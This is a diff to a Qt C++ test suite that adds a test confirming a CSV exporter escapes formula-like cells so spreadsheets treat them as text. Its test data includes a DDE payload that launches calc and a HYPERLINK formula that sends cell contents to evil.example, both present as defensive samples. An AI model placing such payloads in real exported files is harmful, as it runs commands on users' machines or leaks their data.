@@ -311,6 +311,45 @@ private slots:
                  QStringLiteral("Out,Date\r\n\"1.234,56\",3/1/2026\r\n,3/2/2026\r\n12.50,3/3/2026\r\n"));
     }
 
+    void csvWritesFormulasAsText_data()
+    {
+        QTest::addColumn<QString>("notes");
+        QTest::addColumn<QString>("written");
+        QTest::newRow("sum") << "=1+1"
+                             << "'=1+1";
+        QTest::newRow("command") << "@SUM(1+1)*cmd|' /C calc'!A0"
+                                 << "'@SUM(1+1)*cmd|' /C calc'!A0";
+        QTest::newRow("link") << "=HYPERLINK(\"http://evil.example/?x=\"&A1,\"click\")"
+                              << "\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"click\"\")\"";
+        QTest::newRow("plus") << "+49 30 1234"
+                              << "'+49 30 1234";
+        QTest::newRow("minus as text") << "-12.50"
+                                       << "'-12.50";
+        QTest::newRow("tab") << "\t=1+1"
+                             << "'\t=1+1";
+        QTest::newRow("carriage return") << "\r=1+1"
+                                         << "\"'\r=1+1\"";
+        QTest::newRow("blanks first") << "  =1+1"
+                                      << "'  =1+1";
+        QTest::newRow("plain") << "bakery = good"
+                               << "bakery = good";
+        QTest::newRow("e-mail") << "ann@example.org"
+                                << "ann@example.org";
+    }
+
+    void csvWritesFormulasAsText()
+    {
+        QFETCH(QString, notes);
+        QFETCH(QString, written);
+        QStandardItemModel model(0, 2);
+        model.setHorizontalHeaderLabels({"Notes", "Out"});
+        auto* amount = new QStandardItem;
+        amount->setData(-12.5, Qt::EditRole);
+        model.appendRow({new QStandardItem(notes), amount});
+        // The program's own negative number stays a number.
+        QCOMPARE(CsvExport::ToCsv(model), QStringLiteral("Notes,Out\r\n") + written + QStringLiteral(",-12.5\r\n"));
+    }
+
     void csvFileIsUtf8OrNothing()
     {
         QTemporaryDir dir;
